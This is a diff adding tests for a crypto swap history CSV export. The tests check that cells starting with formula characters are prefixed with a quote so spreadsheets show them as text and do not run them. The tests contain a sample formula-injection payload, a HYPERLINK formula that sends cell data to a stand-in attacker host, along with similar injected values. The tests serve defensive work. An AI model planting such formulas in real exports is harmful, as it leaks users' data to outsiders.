@@ -132,6 +132,47 @@ describe('the swap history report', () => {
   });
 });
 
+describe('the swap report against formulas from outside', () => {
+  const hyperlink = '=HYPERLINK("http://evil.example/?x="&A1,"Click")';
+
+  it.each([
+    ['a formula', hyperlink, `'${hyperlink}`],
+    ['a plus', '+1+2', "'+1+2"],
+    ['a minus', '-2+3', "'-2+3"],
+    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
+    ['a tab', '\tcmd', "'\tcmd"],
+    ['a carriage return', '\rcmd', "'\rcmd"],
+    ['a plain negative number', '-0.5', '-0.5'],
+    ['a plain text', 'finished', 'finished'],
+    ['a formula sign later on', 'a=b', 'a=b'],
+  ])('a status with %s reads back as a text a spreadsheet shows, not runs', (_what, status, read) => {
+    const text = swapHistoryCsv([order({ txn_status: status, payout_address: status })], 'en');
+    const rows = readWithPython(text);
+    expect(rows).toHaveLength(2);
+    expect(rows[1]).toHaveLength(8);
+    expect(rows[1][1]).toBe(read);
+    expect(rows[1][7]).toBe(read);
+  });
+
+  it('guards the coin pair and the swap type too, and leaves our own dates and amounts alone', () => {
+    const text = swapHistoryCsv(
+      [order({ currency_from: '=cmd', swap_type: '@fixed', amount_from: 0.5 })],
+      'en',
+    );
+    const [, row] = readWithPython(text);
+    expect(row).toEqual([
+      '07 Mar 2024',
+      'finished',
+      "'=CMD -> VRN",
+      '0.50000000',
+      '4.0000',
+      '2.0000',
+      "'@fixed",
+      'P',
+    ]);
+  });
+});
+
 describe('reopening a stored order', () => {
   it.each([
     ['waiting', '/swapTransactionPaymentDetails', GetTransactionStatusWithWalletAddress],
